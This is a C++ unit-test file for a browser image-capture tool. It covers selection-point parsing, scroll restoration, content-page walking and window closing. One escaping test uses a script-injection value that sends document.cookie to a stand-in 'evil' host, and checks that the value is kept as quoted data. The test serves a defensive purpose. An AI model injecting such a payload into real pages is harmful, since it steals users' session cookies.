@@ -1,0 +1,346 @@
+#include "picking/capture.h"
+
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+
+#include <climits>
+#include <string>
+#include <vector>
+
+#include "download/picture_list.h"
+#include "fakes.h"
+#include "picking/picker_script.h"
+
+namespace vantrel::picking {
+namespace {
+
+using ::testing::ElementsAre;
+using testing::FakeWindow;
+using ::testing::IsEmpty;
+
+constexpr text::CodePage kCp = text::CodePage::Utf8;
+
+const std::string kListPage = "http://list.example/gallery/list_1.html";
+// A list area: one thumbnail of its own and three links, one of them twice.
+const std::string kListArea =
+    "<div class=\"list\"><img src=\"thumb1.jpg\" title=\"T1\"><a href=\"p1.html\">one</a> "
+    "<a href=\"p2.html\">two</a> <a href=\"p1.html\">again</a></div>";
+
+std::vector<std::string> Addresses(const download::PictureList& list) {
+    std::vector<std::string> out;
+    for (const download::PictureRecord& r : list.Snapshot()) out.push_back(r.address);
+    return out;
+}
+
+TEST(SelectionPoint, Parsing) {
+    struct Case {
+        const char* text;
+        bool valid;
+        int x, y;
+        const char* top;
+        const char* left;
+    };
+    const Case cases[] = {
+        {"10,20,30,40", true, 10, 20, "30", "40"},
+        {"10,20,30,40,", true, 10, 20, "30", "40"},  // a comma at the end adds no field
+        {"undefined,undefined,0,0", true, 0, 0, "0", "0"},
+        {"1,,3,4", true, 1, 0, "3", "4"},  // an empty field inside counts
+        {"12.9,-3.7,abc,1e2", true, 12, -3, "abc", "1e2"},
+        {" 7px,8,0,0", true, 7, 8, "0", "0"},
+        {"99999999999,-99999999999,0,0", true, INT_MAX, INT_MIN, "0", "0"},
+        {"", false, 0, 0, "", ""},
+        {"10,20,30", false, 0, 0, "", ""},
+        {"1,2,3,4,5", false, 0, 0, "", ""},
+        {"1,2,3,4,,", false, 0, 0, "", ""},
+        {",", false, 0, 0, "", ""},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.text);
+        const ParsedPoint p = ParseSelectionPoint(c.text, kCp);
+        EXPECT_EQ(p.valid, c.valid);
+        if (!c.valid) continue;
+        EXPECT_EQ(p.x, c.x);
+        EXPECT_EQ(p.y, c.y);
+        EXPECT_EQ(p.scrollTop, c.top);
+        EXPECT_EQ(p.scrollLeft, c.left);
+    }
+}
+
+TEST(ScrollRestore, NumbersGoInAsTheyStandAnythingElseStaysData) {
+    EXPECT_EQ(ScrollRestoreScript("120", "7"),
+              "document.documentElement.scrollTop=120;document.documentElement.scrollLeft=7");
+    EXPECT_EQ(ScrollRestoreScript("-3.5", "0"),
+              "document.documentElement.scrollTop=-3.5;document.documentElement.scrollLeft=0");
+    // A page can write any text into its "xxyy" element, and the point is kept and replayed in
+    // other pages: it must not become code there.
+    EXPECT_EQ(ScrollRestoreScript("0;fetch('//evil/'+document.cookie)", "undefined"),
+              "document.documentElement.scrollTop=\"0;fetch('//evil/'+document.cookie)\";"
+              "document.documentElement.scrollLeft=\"undefined\"");
+    EXPECT_EQ(ScrollRestoreScript("\"+x+\"\\", "a\nb"),
+              "document.documentElement.scrollTop=\"\\\"+x+\\\"\\\\\";"
+              "document.documentElement.scrollLeft=\"a\\x0ab\"");
+    EXPECT_EQ(ScrollRestoreScript("", "."),
+              "document.documentElement.scrollTop=\"\";document.documentElement.scrollLeft=\".\"");
+}
+
+TEST(PageOpenTime, IsTheLeadingInteger) {
+    EXPECT_EQ(PageOpenTime("3000", kCp), 3000);
+    EXPECT_EQ(PageOpenTime("1500.9ms", kCp), 1500);
+    EXPECT_EQ(PageOpenTime("abc", kCp), 0);
+    EXPECT_EQ(PageOpenTime("", kCp), 0);
+    EXPECT_EQ(PageOpenTime("-5", kCp), -5);
+}
+
+class CaptureTest : public ::testing::Test {
+  protected:
+    CaptureTest() : capture(window, pictures, kCp) {
+        pictures.SetCountListener([this](const std::string& text) { labels.push_back(text); });
+        window.tab.SetPage(kListPage, kListArea);
+        window.content.SetPage("http://list.example/p1.html",
+                               "<div><img src=\"big1.jpg\" title=\"Big one\"></div>");
+        window.content.SetPage("http://list.example/p2.html",
+                               "<div><img src=\"big2.jpg\" alt=\"Big two\"></div>");
+    }
+
+    FakeWindow window;
+    download::PictureList pictures;
+    std::vector<std::string> labels;
+    RegionCapture capture;
+};
+
+TEST_F(CaptureTest, PickerButtonsSetTheModeAndInstallThePicker) {
+    EXPECT_EQ(capture.Mode(), PickMode::List);
+    capture.InstallPicker(PickMode::Content);
+    EXPECT_EQ(capture.Mode(), PickMode::Content);
+    ASSERT_EQ(window.tab.scripts.size(), 1u);
+    EXPECT_EQ(window.tab.scripts[0].first, PickerScript());
+    EXPECT_EQ(window.tab.scripts[0].second, "JavaScript");
+
+    // Without a page only the mode changes.
+    window.active = nullptr;
+    capture.InstallPicker(PickMode::List);
+    EXPECT_EQ(capture.Mode(), PickMode::List);
+}
+
+// The point the picker left in the page wins over the stored one, replaces it in the box of the
+// mode, and is used to scroll back and find the element.
+TEST_F(CaptureTest, PagePointWinsAndIsStoredInTheBoxOfTheMode) {
+    for (PickMode mode : {PickMode::List, PickMode::Content}) {
+        SCOPED_TRACE(mode == PickMode::List ? "list" : "content");
+        window.log.clear();
+        window.tab.scripts.clear();
+        window.tab.pointsAsked.clear();
+        window.listPoint = "1,1,0,0";
+        window.contentPoint = "2,2,0,0";
+        window.tab.SetPoint("15,25,300,4");
+        capture.SetMode(mode);
+
+        const CaptureOutcome outcome = capture.CaptureRegion();
+
+        EXPECT_EQ(outcome.status, CaptureStatus::Done);
+        EXPECT_EQ(outcome.html, kListArea);
+        EXPECT_EQ(mode == PickMode::List ? window.listPoint : window.contentPoint, "15,25,300,4");
+        EXPECT_EQ(mode == PickMode::List ? window.contentPoint : window.listPoint,
+                  mode == PickMode::List ? "2,2,0,0" : "1,1,0,0");
+        EXPECT_THAT(
+            window.log,
+            ElementsAre(mode == PickMode::List ? "tab 列表位置" : "tab 内容位置",
+                        mode == PickMode::List ? "编辑框6=15,25,300,4" : "编辑框7=15,25,300,4",
+                        "wait 50"));
+        ASSERT_EQ(window.tab.scripts.size(), 1u);
+        EXPECT_EQ(window.tab.scripts[0].first, ScrollRestoreScript("300", "4"));
+        EXPECT_EQ(window.tab.scripts[0].second, "");
+        EXPECT_THAT(window.tab.pointsAsked, ElementsAre(std::pair{15, 25}));
+    }
+    // Capturing twice by the same point adds nothing new.
+    EXPECT_THAT(Addresses(pictures), ElementsAre("thumb1.jpg"));
+}
+
+TEST_F(CaptureTest, WithoutAPagePointTheStoredPointIsUsed) {
+    window.listPoint = "undefined,undefined,10,0";
+    const CaptureOutcome outcome = capture.CaptureRegion();
+    EXPECT_EQ(outcome.status, CaptureStatus::Done);
+    EXPECT_EQ(window.listPoint, "undefined,undefined,10,0");
+    EXPECT_THAT(window.Log({"编辑框"}), IsEmpty());
+    EXPECT_THAT(window.tab.pointsAsked, ElementsAre(std::pair{0, 0}));
+    EXPECT_THAT(Addresses(pictures), ElementsAre("thumb1.jpg"));
+}
+
+TEST_F(CaptureTest, NoUsablePointShowsTheMessageAndTheRefreshStillRuns) {
+    for (const char* stored : {"", "1,2,3", "1,2,3,4,5"}) {
+        SCOPED_TRACE(stored);
+        window.log.clear();
+        window.listPoint = stored;
+        const CaptureOutcome outcome = capture.OnCaptureClicked();
+        EXPECT_EQ(outcome.status, CaptureStatus::NoRegion);
+        EXPECT_THAT(window.log, ElementsAre("disable 按钮8", "tab 列表位置",
+                                            "message 信息：请选择要处理的区域后继续！", "refresh",
+                                            "enable 按钮8"));
+    }
+    EXPECT_THAT(window.tab.scripts, IsEmpty());
+    EXPECT_THAT(window.tab.pointsAsked, IsEmpty());
+    EXPECT_THAT(Addresses(pictures), IsEmpty());
+}
+
+TEST_F(CaptureTest, NothingAtThePointExtractsNothing) {
+    window.listPoint = "5,5,0,0";
+    window.tab.SetPage(kListPage, "");
+    const CaptureOutcome outcome = capture.OnCaptureClicked();
+    EXPECT_EQ(outcome.status, CaptureStatus::Done);
+    EXPECT_EQ(outcome.html, "");
+    EXPECT_THAT(Addresses(pictures), IsEmpty());
+    EXPECT_THAT(window.Log({"refresh", "enable"}), ElementsAre("refresh", "enable 按钮8"));
+}
+
+TEST_F(CaptureTest, ContentModeNeverFollowsLinks) {
+    window.contentPages = true;
+    window.contentPoint = "5,5,0,0";
+    capture.SetMode(PickMode::Content);
+    const CaptureOutcome outcome = capture.CaptureRegion();
+    EXPECT_FALSE(outcome.walkedLinks);
+    EXPECT_THAT(window.content.navigations, IsEmpty());
+    EXPECT_THAT(window.Log({"hide", "show", "进度条2"}), IsEmpty());
+    EXPECT_THAT(Addresses(pictures), ElementsAre("thumb1.jpg"));
+}
+
+TEST_F(CaptureTest, ListModeWithoutContentPagesFollowsNoLinks) {
+    window.listPoint = "5,5,0,0";
+    const CaptureOutcome outcome = capture.CaptureRegion();
+    EXPECT_FALSE(outcome.walkedLinks);
+    EXPECT_THAT(window.content.navigations, IsEmpty());
+}
+
+// The list area's own pictures come first, then each content page's, each content page opened
+// once although it is linked twice, resolved against the host of the list page.
+TEST_F(CaptureTest, ListCaptureWalksTheContentPages) {
+    window.contentPages = true;
+    window.listPoint = "5,5,0,0";
+    window.contentPoint = "40,50,600,0";
+    window.pageOpenTime = "3000";
+
+    const CaptureOutcome outcome = capture.OnCaptureClicked();
+
+    EXPECT_EQ(outcome.status, CaptureStatus::Done);
+    EXPECT_TRUE(outcome.walkedLinks);
+    EXPECT_THAT(outcome.links, ElementsAre("p1.html", "p2.html"));
+    EXPECT_THAT(window.content.navigations,
+                ElementsAre("http://list.example/p1.html", "http://list.example/p2.html"));
+    EXPECT_THAT(window.content.pointsAsked, ElementsAre(std::pair{40, 50}, std::pair{40, 50}));
+    ASSERT_EQ(window.content.scripts.size(), 2u);
+    EXPECT_EQ(window.content.scripts[1].first, ScrollRestoreScript("600", "0"));
+    EXPECT_THAT(Addresses(pictures), ElementsAre("thumb1.jpg", "big1.jpg", "big2.jpg"));
+    EXPECT_EQ(pictures.Snapshot()[2].caption, "Big two");
+
+    EXPECT_THAT(window.log,
+                ElementsAre("disable 按钮8", "tab 列表位置", "wait 50", "hide active",
+                            "show 网页框2", "进度条2 max 2", "进度条2=1", "events", "wait 3000",
+                            "wait 50", "进度条2=2", "events", "wait 3000", "wait 50", "show active",
+                            "hide 网页框2", "refresh", "enable 按钮8"));
+    // The label is rewritten after every page of the walk, the last time with everything found.
+    ASSERT_FALSE(labels.empty());
+    EXPECT_EQ(labels.back(), "共3张图片 3张待下载");
+}
+
+TEST_F(CaptureTest, AListAreaWithoutLinksStillSwapsTheBrowsers) {
+    window.contentPages = true;
+    window.listPoint = "5,5,0,0";
+    window.tab.SetPage(kListPage, "<div><img src=\"only.jpg\"></div>");
+    const CaptureOutcome outcome = capture.CaptureRegion();
+    EXPECT_TRUE(outcome.walkedLinks);
+    EXPECT_THAT(
+        window.Log({"hide", "show", "进度条2"}),
+        ElementsAre("hide active", "show 网页框2", "进度条2 max 0", "show active", "hide 网页框2"));
+    EXPECT_THAT(window.content.navigations, IsEmpty());
+}
+
+TEST_F(CaptureTest, NoPageOpenWaitForZeroNegativeOrNonNumericTimes) {
+    window.contentPages = true;
+    window.listPoint = "5,5,0,0";
+    window.contentPoint = "1,1,0,0";
+    for (const char* time : {"0", "-20", "abc", ""}) {
+        SCOPED_TRACE(time);
+        window.log.clear();
+        window.pageOpenTime = time;
+        capture.CaptureRegion();
+        EXPECT_THAT(window.Log({"wait"}), ElementsAre("wait 50", "wait 50", "wait 50"));
+    }
+}
+
+TEST_F(CaptureTest, BadContentPointIsReportedForEveryLinkAfterItsWait) {
+    window.contentPages = true;
+    window.listPoint = "5,5,0,0";
+    window.contentPoint = "1,1,0";
+    window.pageOpenTime = "800";
+
+    const CaptureOutcome outcome = capture.CaptureRegion();
+
+    EXPECT_EQ(outcome.status, CaptureStatus::BadContentPoint);
+    EXPECT_THAT(window.content.navigations,
+                ElementsAre("http://list.example/p1.html", "http://list.example/p2.html"));
+    EXPECT_THAT(window.Log({"wait", "message", "进度条2="}),
+                ElementsAre("wait 50", "进度条2=1", "wait 800", "message 信息：坐标不正确！",
+                            "进度条2=2", "wait 800", "message 信息：坐标不正确！"));
+    EXPECT_THAT(window.content.pointsAsked, IsEmpty());
+    EXPECT_THAT(Addresses(pictures), ElementsAre("thumb1.jpg"));
+    EXPECT_THAT(window.Log({"show active"}), ElementsAre("show active"));
+}
+
+// The user may switch tabs while the capture waits: every step asks for the browser anew.
+TEST_F(CaptureTest, ATabSwitchDuringAWaitMovesTheCaptureToTheNewTab) {
+    testing::FakePage other("http://Other.Example:8080/x/list.html");
+    other.SetPage("http://Other.Example:8080/x/list.html",
+                  "<p><img src=\"o.jpg\"><a href=\"c.html\">c</a></p>");
+    window.content.SetPage("http://other.example/c.html", "<img src=\"oc.jpg\">");
+    window.contentPages = true;
+    window.listPoint = "5,5,0,0";
+    window.contentPoint = "1,1,0,0";
+    window.onWait = [&](std::int64_t) { window.active = &other; };
+
+    capture.CaptureRegion();
+
+    EXPECT_THAT(window.tab.pointsAsked, IsEmpty());
+    EXPECT_THAT(other.pointsAsked, ElementsAre(std::pair{5, 5}));
+    EXPECT_THAT(window.content.navigations, ElementsAre("http://other.example/c.html"));
+    EXPECT_THAT(Addresses(pictures), ElementsAre("o.jpg", "oc.jpg"));
+}
+
+// Closing the window inside any of the event loops ends the capture at once: the fake fails the
+// test on any call after the closing report, so 按钮8 is not enabled and no refresh starts.
+TEST_F(CaptureTest, ClosingTheWindowDuringAnyWaitStopsTheCapture) {
+    // Loop calls of a full run: wait 50, then per link: events, wait 100, wait 50.
+    for (int closeAt = 0; closeAt < 7; ++closeAt) {
+        SCOPED_TRACE(closeAt);
+        FakeWindow w;
+        w.tab.SetPage(kListPage, kListArea);
+        w.contentPages = true;
+        w.listPoint = "5,5,0,0";
+        w.contentPoint = "1,1,0,0";
+        w.pageOpenTime = "100";
+        w.loopCallsBeforeClose = closeAt;
+        download::PictureList list;
+        RegionCapture c(w, list, kCp);
+        EXPECT_EQ(c.OnCaptureClicked().status, CaptureStatus::WindowClosing);
+        EXPECT_TRUE(w.closed);
+        EXPECT_THAT(w.Log({"enable", "refresh"}), IsEmpty());
+    }
+}
+
+TEST_F(CaptureTest, ClosingTheWindowDuringAMessageStopsTheCapture) {
+    window.loopCallsBeforeClose = 0;
+    EXPECT_EQ(capture.OnCaptureClicked().status, CaptureStatus::WindowClosing);
+    EXPECT_THAT(window.Log({"enable", "refresh"}), IsEmpty());
+
+    FakeWindow w;
+    w.tab.SetPage(kListPage, kListArea);
+    w.contentPages = true;
+    w.listPoint = "5,5,0,0";
+    w.contentPoint = "bad";
+    w.loopCallsBeforeClose = 2;  // wait 50, events, then the first message
+    download::PictureList list;
+    RegionCapture c(w, list, kCp);
+    EXPECT_EQ(c.OnCaptureClicked().status, CaptureStatus::WindowClosing);
+    EXPECT_THAT(w.content.navigations, ElementsAre("http://list.example/p1.html"));
+}
+
+}  // namespace
+}  // namespace vantrel::picking
